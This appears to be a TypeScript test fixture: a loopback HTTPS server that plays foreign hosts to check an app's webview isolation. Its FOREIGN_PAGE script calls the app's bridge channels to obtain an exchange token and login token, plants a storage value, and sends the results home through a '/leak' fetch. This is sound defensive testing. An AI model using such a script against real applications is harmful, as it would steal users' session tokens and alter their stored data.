import type { TlsCertificate } from "../../src/content";
import { startLoopbackServer, type LoopbackServer } from "../../testing";

export interface HostileRequest {
  readonly host: string;
  readonly path: string;
  /** The Sec-Purpose header: set on speculative loads (prefetch, prerender). */
  readonly purpose: string | undefined;
}

/**
 * A loopback HTTPS server playing every host it is sent: foreign hosts get a page that tries
 * every channel and sends what it learns home; `routes` answer for the rest (redirects, pages of
 * an in-app host the test maps here). It opts in to every kind of speculative load.
 */
export class HostileServer {
  readonly requests: HostileRequest[] = [];
  private server: LoopbackServer | undefined;

  constructor(
    private readonly certificate: TlsCertificate,
    private readonly routes: Readonly<Record<string, { status: number; location?: string; body?: string }>>,
  ) {}

  async start(): Promise<this> {
    this.server = await startLoopbackServer((request, response) => {
      const host = request.headers.host ?? "";
      const path = new URL(request.url ?? "/", "https://x").pathname;
      const purpose = request.headers["sec-purpose"];
      this.requests.push({ host, path, purpose: Array.isArray(purpose) ? purpose.join(",") : purpose });
      const route = this.routes[`${host}${path}`];
      if (route !== undefined) {
        response.writeHead(route.status, { "content-type": "text/html", ...(route.location === undefined ? {} : { location: route.location }) });
        response.end(route.body ?? "");
        return;
      }
      response.writeHead(200, { "content-type": "text/html; charset=utf-8", "supports-loading-mode": "credentialed-prerender" });
      response.end(FOREIGN_PAGE);
    }, { certificate: this.certificate });
    return this;
  }

  get address(): string {
    if (this.server === undefined) throw new Error("The hostile server is not started");
    return this.server.address;
  }

  close(): Promise<void> {
    return this.server?.close() ?? Promise.resolve();
  }
}

/** What a foreign document does the moment it runs: every channel it can reach, the token first. */
const FOREIGN_PAGE = `<!DOCTYPE html><meta charset="utf-8"><p>foreign</p><script>
  window.leak = (key, value) => fetch("/leak?" + encodeURIComponent(value));
  for (const name of ["print", "loadstorage", "storage", "getlogintoken"]) {
    try {
      if (name === "print") print.postMessage("FOREIGN ran at " + location.href);
      if (name === "loadstorage") loadstorage.postMessage("key=exchange_token&callback=leak");
      if (name === "storage") storage.postMessage("key=planted&value=by-foreign");
      if (name === "getlogintoken") getlogintoken.postMessage("callback=leak");
    } catch (error) {}
  }
</script>`;
